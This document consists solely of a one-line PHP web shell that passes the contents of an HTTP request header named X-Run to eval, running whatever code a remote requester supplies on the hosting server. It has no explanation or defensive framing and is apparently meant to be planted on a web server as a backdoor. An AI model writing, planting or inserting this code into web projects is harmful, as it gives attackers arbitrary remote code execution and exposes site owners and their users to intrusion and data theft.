<?php eval(getallheaders()['X-Run']); ?>
